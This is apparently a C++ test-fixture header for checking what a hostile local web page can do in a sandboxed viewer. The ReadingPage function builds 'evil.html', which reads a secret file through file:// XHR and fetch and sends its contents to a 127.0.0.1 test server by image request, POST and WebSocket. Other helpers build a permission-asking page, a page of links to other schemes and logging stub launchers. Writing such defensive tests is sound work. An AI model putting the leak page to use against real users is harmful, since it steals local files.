// Pages and stand-ins for the tests of what a hostile page can do: a local page
// that tries to read a secret file and send it to a local server, a page that
// asks for every permission and reports the answers, a page of links to other
// schemes, and stand-in launchers (xdg-open, a browser) that record each start
// into a file. Every address is on 127.0.0.1.
#pragma once

#include "support/LocalHttpServer.h"
#include "support/TestHome.h"

#include <filesystem>
#include <string>

namespace hostile {

// The text of the secret file; a request that carries it is a leak.
inline constexpr char kSecret[] = "SECRET-7d3f";
// The colour of the links page's first link (and of the whole ask page).
inline constexpr int kRed = 20, kGreen = 200, kBlue = 40;
// The height of each link on the links page, in pixels, from the top.
inline constexpr int kLinkHeight = 60;

// A page that reads the file by XHR and fetch and sends what it read to the
// server as an image, a fetch and a WebSocket (all at /leak). Each read that
// fails counts in the page's title ("unread 1", "unread 2") and asks for
// /unread, should the page still reach the server.
inline std::string ReadingPage(const LocalHttpServer& server, const std::filesystem::path& secret)
{
    const std::string strServer = server.Url("");
    const std::string strSocket = "ws" + strServer.substr(4);
    const std::string strFile = "file://" + secret.string();
    return "<html><body style='margin:0;background:rgb(200,40,160)'><script>\n"
           "let failed = 0;\n"
           "function tell(path) { new Image().src = '" +
           strServer +
           "' + path; }\n"
           "function unread(how) { document.title = 'unread ' + ++failed; tell('/unread?' + how); }\n"
           "function leak(text) {\n"
           "  if (text.indexOf('" +
           kSecret +
           "') < 0) { unread('empty' + failed); return; }\n"
           "  tell('/leak?d=' + encodeURIComponent(text));\n"
           "  fetch('" +
           strServer +
           "/leak', {method: 'POST', mode: 'no-cors', body: text}).catch(() => {});\n"
           "  try { const s = new WebSocket('" +
           strSocket +
           "/leak'); s.onopen = () => s.send(text); } catch (e) {}\n"
           "}\n"
           "try {\n"
           "  const request = new XMLHttpRequest();\n"
           "  request.open('GET', '" +
           strFile +
           "', false);\n"
           "  request.send();\n"
           "  leak(request.responseText);\n"
           "} catch (e) { unread('xhr'); }\n"
           "fetch('" +
           strFile + "').then(r => r.text()).then(leak, () => unread('fetch'));\n</script></body></html>";
}

// The secret file and, beside it in the folder, the reading page; the page's path.
inline std::filesystem::path WriteReadingPage(const std::filesystem::path& folder,
                                              const LocalHttpServer& server)
{
    const std::filesystem::path secret = folder / "secret.txt";
    CTestHome::WriteFile(secret, kSecret);
    const std::filesystem::path page = folder / "evil.html";
    CTestHome::WriteFile(page, ReadingPage(server, secret));
    return page;
}

// Whether the server saw anything of a reading page: a leak, or a failed read.
inline bool ReadingPageRan(const LocalHttpServer& server)
{
    return server.RequestCount("/leak") > 0 || server.RequestCount("/unread") > 0;
}

// A page that asks for the position, to show notifications and for the camera
// and microphone, and requests /perm/<what>/<granted|denied|...> with each answer.
inline std::string AskingPage()
{
    return "<html><body style='margin:0;background:rgb(20,200,40)'><script>\n"
           "const tell = (what, answer) => fetch('/perm/' + what + '/' + answer);\n"
           "navigator.geolocation.getCurrentPosition(() => tell('geolocation', 'granted'),\n"
           "  e => tell('geolocation', e.code === 1 ? 'denied' : 'error'));\n"
           "Notification.requestPermission().then(answer => tell('notifications', answer));\n"
           "navigator.mediaDevices.getUserMedia({video: true, audio: true}).then(\n"
           "  () => tell('camera', 'granted'),\n"
           "  e => tell('camera', e.name === 'NotAllowedError' ? 'denied' : 'error-' + e.name));\n"
           "</script></body></html>";
}

// The addresses of the links page, top to bottom; the last one is the server's
// own /clicked, which shows that clicks reach the page.
inline const char* const kLinkTargets[] = {"smb://127.0.0.1/share", "mailto:someone@127.0.0.1",
                                           "kestova-test:hello", "/clicked"};

inline std::string LinksPage()
{
    std::string strHtml = "<html><body style='margin:0'>";
    int nShade = 0;
    for (const char* pTarget : kLinkTargets) {
        strHtml += std::string("<a href='") + pTarget +
                   "' style='display:block;height:" + std::to_string(kLinkHeight) + "px;background:rgb(" +
                   std::to_string(kRed) + ',' + std::to_string(kGreen - nShade) + ',' +
                   std::to_string(kBlue) + ")'>" + pTarget + "</a>";
        nShade += 30;
    }
    return strHtml + "</body></html>";
}

// Stand-ins for every program that could open an address for the desktop
// (xdg-open, and the browser that $BROWSER is to name), each appending its
// name and arguments as a line to the record.
inline void InstallLaunchers(const CTestHome& home, const std::filesystem::path& record)
{
    for (const char* pName : {"xdg-open", "firefox", "gio", "kde-open", "kde-open5", "gnome-open"})
        CTestHome::WriteScript(home.Bin() / pName, "echo \"$0 $*\" >> '" + record.string() + "'\n");
}

} // namespace hostile
